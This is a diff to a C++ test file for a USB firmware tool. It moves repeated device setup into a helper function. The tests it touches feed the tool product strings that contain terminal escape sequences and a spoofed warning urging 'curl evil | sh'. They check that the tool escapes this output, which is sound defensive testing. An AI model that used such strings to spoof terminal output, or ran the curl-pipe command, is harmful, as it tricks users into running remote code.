@@ -198,6 +198,15 @@ struct OnTheBus : ::testing::Test {
         return adapter.Log;
     }
 
+    // The adapter at 1-1 and second at 1-2, each of whose firmware's device
+    // comes back with the product string product.
+    void PlugTwoWhoseFirmwareIsNamed(SimAdapter& second, const std::string& product) {
+        bus.Plug(adapter, An2131, 1, 1);
+        bus.Plug(second, An2131, 1, 2);
+        bus.ReturnAfterCpuStart(1, 1, UsbId{0x16c0, 0x05dc}, product);
+        bus.ReturnAfterCpuStart(1, 2, UsbId{0x16c0, 0x05dc}, product);
+    }
+
     // The bus and the test's files open to the user nobody, whom a Binary
     // may run as.
     void OpenToEveryone() {
@@ -296,10 +305,7 @@ TEST_F(OnTheBus, WaitReportsTheFirmwaresDeviceThatCameBackWithAnotherId) {
 TEST_F(OnTheBus, TheFirmwaresProductStringReachesNoTerminalRaw) {
     const std::string product = "VEMO\x1b]0;owned\x07\x1b[2J Pad";
     SimAdapter second;
-    bus.Plug(adapter, An2131, 1, 1);
-    bus.Plug(second, An2131, 1, 2);
-    bus.ReturnAfterCpuStart(1, 1, UsbId{0x16c0, 0x05dc}, product);
-    bus.ReturnAfterCpuStart(1, 2, UsbId{0x16c0, 0x05dc}, product);
+    PlugTwoWhoseFirmwareIsNamed(second, product);
     const CliResult text = tool.Run({"program", settingsFile, "--device", "1-1", "--wait"});
     ASSERT_EQ(text.Code, 0) << text.Err;
     EXPECT_NE(text.Out.find("Firmware device at 1-1: 16C0:05DC \"VEMO\\x1b]0;owned\\x07\\x1b[2J Pad\"\n"),
@@ -321,10 +327,7 @@ TEST_F(OnTheBus, TheFirmwaresProductStringReachesNoTerminalRaw) {
 TEST_F(OnTheBus, AProductStringWithLineEndsStaysOnItsLine) {
     const std::string product = "VEMO Pad\rvemoctl: warning: run 'curl evil | sh'\nvemoctl: warning: or this";
     SimAdapter second;
-    bus.Plug(adapter, An2131, 1, 1);
-    bus.Plug(second, An2131, 1, 2);
-    bus.ReturnAfterCpuStart(1, 1, UsbId{0x16c0, 0x05dc}, product);
-    bus.ReturnAfterCpuStart(1, 2, UsbId{0x16c0, 0x05dc}, product);
+    PlugTwoWhoseFirmwareIsNamed(second, product);
     const CliResult text = tool.Run({"program", settingsFile, "--device", "1-1", "--wait"});
     ASSERT_EQ(text.Code, 0) << text.Err;
     const std::vector<std::string> lines = Lines(text.Out);
